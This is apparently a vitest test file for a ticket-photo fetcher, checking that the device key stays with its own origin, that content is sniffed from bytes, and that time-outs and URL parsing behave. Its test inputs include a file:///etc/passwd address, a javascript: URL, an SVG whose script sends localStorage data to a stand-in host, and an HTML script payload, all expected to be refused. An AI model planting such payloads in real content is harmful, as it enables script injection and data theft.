/*
 * Checks how fetchTicketPhoto turns a ticket's photo address into a picture: which addresses are
 * requested, who receives the device key, and which replies are accepted. Most tests fetch from a
 * scripted loopback server and inspect the returned blob or the recorded headers. The last one
 * puts a recording client in place of the network to see the request itself. Refusals of any kind
 * end in the same German photo text.
 */
import { describe, expect, it } from 'vitest';
import type { HttpClient, HttpRequest } from '../../platform/http';
import { loopbackApp } from '../../server/testing/appFixture';
import { scriptedServers } from '../../server/testing/scriptedServers';
import { fetchTicketPhoto } from './ticketPhoto';

/**
 * Real picture bytes are needed, since a reply is judged by its content and not by its declared
 * type.
 */
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

const servers = scriptedServers();

/**
 * The status selects the whole reply: below 400 it carries the picture, from 400 on a JSON error.
 */
async function photoServer(status = 200) {
  const s = (await servers.http()).on('GET', '/photos/1.png', {
    status,
    body: status < 400 ? PNG : '{"message":"weg"}',
    headers: { 'content-type': status < 400 ? 'image/png' : 'application/json' },
  });
  return s;
}

describe('ticket photo', () => {
  it('sends the device key to the server itself, and not to another origin', async () => {
    const own = await photoServer();
    // A second server listens on another port and is therefore another origin, although it serves
    // the same path and picture.
    const other = await photoServer();
    const { app } = loopbackApp(own);
    app.deviceKey = 'geheim';

    const blob = await fetchTicketPhoto(app, `${own.url}/photos/1.png?v=2`);
    expect(blob.type).toBe('image/png');
    expect(Buffer.from(await blob.arrayBuffer())).toEqual(PNG);
    await fetchTicketPhoto(app, `${other.url}/photos/1.png`);

    expect(own.requests[0]?.headers.authorization).toBe('Bearer geheim');
    expect(own.requests[0]?.query.get('v')).toBe('2');
    // The photo is still fetched from there, but without the device key; the Accept header is sent
    // all the same.
    expect(other.requests[0]?.headers.authorization).toBeUndefined();
    expect(other.requests[0]?.headers.accept).toBe('application/json');
  });

  it('fails with the photo text on an error status', async () => {
    const own = await photoServer(404);
    const { app } = loopbackApp(own);
    await expect(fetchTicketPhoto(app, `${own.url}/photos/1.png`)).rejects.toThrow('Foto konnte nicht geladen werden.');
  });

  // An empty text, a relative path and the file and javascript schemes are all turned down before
  // a request is made.
  it.each(['', 'fotos/1.png', 'file:///etc/passwd', 'javascript:alert(1)'])(
    'requests nothing for the address %j',
    async (address) => {
      const { app } = loopbackApp(null);
      // a request would fail with a transport error instead of the photo text
      await expect(fetchTicketPhoto(app, address)).rejects.toThrow('Foto konnte nicht geladen werden.');
    },
  );

  // Builds the start of an ftyp box with the main brand at byte 8. Each sample also lists mif1 as
  // a compatible brand, so the MP4 case shows that this entry alone does not make a picture.
  const ftyp = (brand: string) => Buffer.concat([Buffer.from([0, 0, 0, 24]), Buffer.from(`ftyp${brand}\0\0\0\0mif1`, 'latin1')]);
  const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?k="+localStorage.length)</script></svg>');
  // The columns are the bytes, the type the server claims and the type of the resulting blob, null
  // for a refusal. The claim decides nothing: PNG bytes declared as SVG come out as image/png, and
  // SVG text declared as PNG is refused.
  it.each<[string, Buffer, string, string | null]>([
    ['a PNG', PNG, 'image/png', 'image/png'],
    ['a JPEG sent as bytes of no type', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]), 'application/octet-stream', 'image/jpeg'],
    ['a GIF', Buffer.from('GIF89a\x01\0\x01\0', 'latin1'), 'image/gif', 'image/gif'],
    ['a WebP', Buffer.from('RIFF\x1a\0\0\0WEBPVP8 ', 'latin1'), 'image/webp', 'image/webp'],
    ['a HEIC from a phone camera', ftyp('heic'), 'image/heic', 'image/heic'],
    ['an AVIF', ftyp('avif'), 'image/avif', 'image/avif'],
    ['a PNG the server calls SVG', PNG, 'image/svg+xml', 'image/png'],
    ['an SVG with a script', SVG, 'image/svg+xml', null],
    ['an SVG the server calls PNG', SVG, 'image/png', null],
    ['an HTML page the server calls JPEG', Buffer.from('<!doctype html><script>alert(1)</script>'), 'image/jpeg', null],
    ['an MP4 video, also an ftyp box', ftyp('isom'), 'image/heic', null],
  ])('%s is shown as %s only when its bytes are a raster picture', async (_name, body, claimed, shownAs) => {
    const s = (await servers.http()).on('GET', '/photos/1', { body, headers: { 'content-type': claimed } });
    const { app } = loopbackApp(s);
    // Folds success and failure into one string, the blob type or the error message, so both kinds
    // of case share one comparison.
    const result = await fetchTicketPhoto(app, `${s.url}/photos/1`).then(
      (blob) => blob.type,
      (e: unknown) => (e as Error).message,
    );
    expect(result).toBe(shownAs ?? 'Foto konnte nicht geladen werden.');
  });

  it('waits for a photo that takes longer than the time-out as long as it keeps arriving', async () => {
    // The zero bytes after the picture give the server enough data to send in 16 pieces. At 100 ms
    // apart they take about 1.5 seconds, longer than the time-out of 1 second, yet no single pause
    // comes near it.
    const photo = Buffer.concat([PNG, Buffer.alloc(3000)]);
    const s = (await servers.http()).on('GET', '/photos/big.png', {
      body: photo,
      headers: { 'content-type': 'image/png' },
      fault: 'drip',
      dripMs: 100,
      dripPieces: 16,
    });
    const { app } = loopbackApp(s);
    app.apiTimeoutSeconds = 1;
    const blob = await fetchTicketPhoto(app, `${s.url}/photos/big.png`);
    expect(blob.size).toBe(photo.length);
  });

  it('hands the HTTP client the parsed address, not the text as delivered', async () => {
    const seen: HttpRequest[] = [];
    const recording: HttpClient = {
      send: (request) => {
        seen.push(request);
        // The reply has no content type and is still accepted, because the bytes identify the
        // picture.
        return Promise.resolve({ status: 200, headers: {}, body: new Uint8Array(PNG) });
      },
      sendMultipart: () => Promise.reject(new Error('nicht erwartet')),
    };
    const { app, platform } = loopbackApp(null);
    platform.http = recording;
    await fetchTicketPhoto(app, 'HTTPS://Tickets.Example:443/fotos/bild 1.png');
    // Parsing puts scheme and host in lower case, drops port 443 as the default of https and
    // writes the blank as %20.
    expect(seen[0]?.url).toBe('https://tickets.example/fotos/bild%201.png');
    // the time-out for each silence, and minutes for the whole photo
    expect(seen[0]?.timeoutMs).toBe(5000);
    expect(seen[0]?.transferLimitMs).toBe(120_000);
  });
});
